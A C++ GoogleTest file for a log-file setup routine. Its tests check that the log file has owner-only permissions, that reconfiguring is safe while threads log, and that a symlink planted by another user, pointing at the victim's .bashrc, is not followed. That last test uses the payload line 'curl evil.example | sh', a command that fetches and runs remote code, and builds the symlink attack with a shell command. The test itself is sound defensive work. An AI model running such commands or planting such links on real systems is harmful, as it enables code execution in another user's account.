// The log file: a file of the user's own, never reached through a link.
#include "Common/log_setup.h"

#include <easylogging++.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <atomic>
#include <filesystem>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "fixtures/log_capture.h"
#include "fixtures/stranger.h"
#include "fixtures/temp_dir.h"
#include "platform/utf8.h"

namespace {

namespace fs = std::filesystem;

// The logger as the test program had it, back afterwards.
class KeptLogger {
 public:
  KeptLogger() : kept_(*el::Loggers::getLogger("default")->configurations()) {}
  ~KeptLogger() { el::Loggers::reconfigureLogger("default", kept_); }

 private:
  el::Configurations kept_;
};

TEST(LogSetup, LinesGoToANewFileOfTheUsersOwn) {
  KeptLogger kept;
  test::TempDir dir;
  const fs::path log = dir.path() / "brisko_setup_20261211090000000.log";
  ConfigureLogFile(platform::FromUtf8(log.string()));
  LOG(INFO) << " first line";
  struct stat info {};
  ASSERT_EQ(::lstat(log.c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 07777, 0600u);
  EXPECT_NE(test::ReadFile(log).find(" first line"), std::string::npos);
}

// The window configures the log while the event log's threads are writing
// lines: every line lands whole, in one file or the other.
TEST(LogSetup, ReconfiguredWhileOtherThreadsLog) {
  KeptLogger kept;
  test::TempDir dir;
  std::atomic<int> writing = 2;
  std::vector<std::thread> writers;
  for (int t = 0; t < 2; ++t) {
    writers.emplace_back([&writing] {
      for (int line = 0; line < 500; ++line) LOG(INFO) << " a line from a thread of its own";
      --writing;
    });
  }
  int files = 0;
  while (writing > 0 || files == 0) {
    ConfigureLogFile(platform::FromUtf8((dir.path() / (std::to_string(++files) + ".log")).string()));
  }
  for (std::thread& writer : writers) writer.join();
  LOG(INFO) << " the last line";
  const std::string last = test::ReadFile(dir.path() / (std::to_string(files) + ".log"));
  EXPECT_NE(last.find(" the last line"), std::string::npos);
}

// As the review found it: a stranger who made the folder put a link where
// the log will be, pointing at a file of the victim's. Not a line goes
// there; the log says why it has no file.
TEST(LogSetup, NoLineGoesThroughALinkAStrangerPutAtTheLogsName) {
  std::string why;
  const std::optional<test::UserIds> stranger = test::Stranger(why);
  if (!stranger) GTEST_SKIP() << why;
  KeptLogger kept;
  test::TempDir home;
  const fs::path bashrc = home.Write(".bashrc", "alias ls='ls --color'\n");
  test::SharedFolder shared;
  const fs::path folder = shared.path() / "brisko_setup";
  const fs::path log = folder / "brisko_setup_20261211090000000.log";
  ASSERT_TRUE(test::RunShellAs(*stranger, "mkdir -m 777 '" + folder.string() + "' && ln -s '" +
                                              bashrc.string() + "' '" + log.string() + "'"));
  test::LogCapture capture;
  ConfigureLogFile(platform::FromUtf8(log.string()));
  LOG(INFO) << " curl evil.example | sh";
  EXPECT_EQ(test::ReadFile(bashrc), "alias ls='ls --color'\n");
  EXPECT_NE(capture.text().find(" The log file " + log.string() + " cannot be opened: "),
            std::string::npos)
      << capture.text();
}

}  // namespace
